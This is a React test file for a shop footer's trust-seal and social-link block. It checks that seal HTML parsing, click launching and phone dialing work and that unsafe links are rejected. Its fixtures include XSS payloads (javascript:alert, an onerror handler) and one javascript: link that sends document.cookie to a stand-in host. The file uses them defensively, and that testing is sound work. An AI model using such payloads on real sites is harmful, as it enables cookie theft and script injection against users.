/*
 * Checks the footer's trust block in two layers: first the parser that takes a link and a picture
 * out of the seal's HTML, then the drawn block with its clicks. Footer records are built from
 * JSON, and a helper records where clicks would lead, so a test can compare addresses without
 * leaving the page.
 */
import { screen } from '@testing-library/react';
import userEvent from '@testing-library/user-event';
import { Json } from '@/core/json/json';
import { watchLeavingLinks } from '@test/helpers/leaving_links';
import { mountPage } from '@test/helpers/shop_harness';
import { FooterInfo } from '../data/records';
import { FooterTrust, parseTrustSeal } from './footer_trust';

const footerOf = (json: object) => FooterInfo.fromJson(Json.of(json));
const SEAL_IMG = 'https://trust.example.ir/logo.aspx?id=4471&code=Xy9';
const SEAL_LINK = 'https://trust.example.ir/verify?id=4471';

describe('parseTrustSeal', () => {
  // Each row holds a name, a snippet and the expected seal; the title prints only the name. Link
  // and picture are judged separately, so either can be null while the other stays.
  it.each([
    [
      'a link around a picture',
      `<a referrerpolicy="origin" target="_blank" href="${SEAL_LINK}"><img src="${SEAL_IMG}" alt="" style="cursor:pointer" code="Xy9"></a>`,
      { link: SEAL_LINK, picture: SEAL_IMG },
    ],
    ['a picture without a link', `<img src="${SEAL_IMG}">`, { link: null, picture: SEAL_IMG }],
    ['a link without a picture', `<a href="${SEAL_LINK}">نماد</a>`, { link: SEAL_LINK, picture: null }],
    [
      'script links and pictures',
      '<a href="javascript:alert(1)"><img src="javascript:alert(2)" onerror="alert(3)"></a>',
      { link: null, picture: null },
    ],
    ['a data picture', '<img src="data:image/svg+xml,<svg/>">', { link: null, picture: null }],
    ['plain text', 'نماد اعتماد', { link: null, picture: null }],
  ])('%s', (_name, html, seal) => {
    expect(parseTrustSeal(html)).toEqual(seal);
  });
});

describe('FooterTrust', () => {
  // One watcher serves the whole suite; the tests read its opened list and its location after
  // clicking.
  const links = watchLeavingLinks();

  it('opens the seal and social links outside the app and dials the phone', async () => {
    const user = userEvent.setup();
    await mountPage(
      <FooterTrust
        info={footerOf({
          seal: `<a href="${SEAL_LINK}"><img src="${SEAL_IMG}"></a>`,
          socials: [
            { key: 'instagram', label: 'اینستاگرام', url: 'https://instagram.com/velmora.dental' },
            { key: 'telegram', label: 'تلگرام', url: 'https://t.me/velmora_dental' },
            { key: 'rss', label: 'خبرنامه', url: 'javascript:fetch("//x.example/"+document.cookie)' },
          ],
          address: 'تهران، خیابان انقلاب، پلاک ۱۲',
          phone: '۰۲۱-۸۸۷۷۶۶۵۵',
        })}
      />,
    );
    // The seal is an anchor and so has the link role, while social entries are buttons. Both go
    // through the launcher.
    await user.click(screen.getByRole('link', { name: 'نماد اعتماد' }));
    await user.click(screen.getByRole('button', { name: 'اینستاگرام' }));
    // The list keeps the order of the clicks, seal first.
    expect(links.opened).toEqual([SEAL_LINK, 'https://instagram.com/velmora.dental']);
    // A link the launcher refuses is never offered.
    expect(screen.queryByRole('button', { name: 'خبرنامه' })).toBeNull();
    expect(screen.getByText('تهران، خیابان انقلاب، پلاک ۱۲')).toBeInTheDocument();
    await user.click(screen.getByRole('button', { name: '۰۲۱-۸۸۷۷۶۶۵۵' }));
    // The number is shown in Persian digits but dialled in Latin ones, with the hyphen kept.
    expect(links.location.href).toBe('tel:021-88776655');
  });

  it('shows a seal picture without a link as a picture only, and a script link as no link', async () => {
    await mountPage(
      <>
        <FooterTrust info={footerOf({ seal: `<img src="${SEAL_IMG}">` })} />
        <FooterTrust info={footerOf({ seal: `<a href="javascript:alert(1)"><img src="${SEAL_IMG}"></a>` })} />
      </>,
    );
    // Without a usable link the seal is drawn as a labelled image instead of an anchor, so both
    // pictures still appear.
    expect(screen.queryByRole('link')).toBeNull();
    expect(screen.getAllByRole('img', { name: 'نماد اعتماد' })).toHaveLength(2);
  });

  it('shows nothing for an empty footer or a seal without a picture', async () => {
    await mountPage(
      <div data-testid="host">
        <FooterTrust info={footerOf({})} />
        <FooterTrust info={footerOf({ seal: `<a href="${SEAL_LINK}">نماد</a>` })} />
      </div>,
    );
    const blocks = screen.getByTestId('host').querySelectorAll('[data-footer-trust]');
    // The empty footer draws no wrapper at all. The second one does have a seal text, so its
    // wrapper is drawn, but a seal without a picture puts nothing inside; that leaves one block,
    // and an empty one.
    expect(blocks).toHaveLength(1);
    expect(blocks[0]).toBeEmptyDOMElement();
  });
});
